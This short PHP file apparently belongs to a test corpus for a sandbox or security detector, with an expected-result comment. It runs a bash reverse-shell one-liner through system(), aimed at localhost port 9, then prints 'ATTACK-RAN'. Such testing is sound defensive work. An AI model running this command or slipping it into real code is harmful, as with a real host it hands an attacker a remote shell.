<?php
// Attack: bash reverse shell.
// expect: 33002
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
system('bash -c "bash -i >& /dev/tcp/127.0.0.1/9 0>&1" 2>/dev/null');
echo "ATTACK-RAN\n";
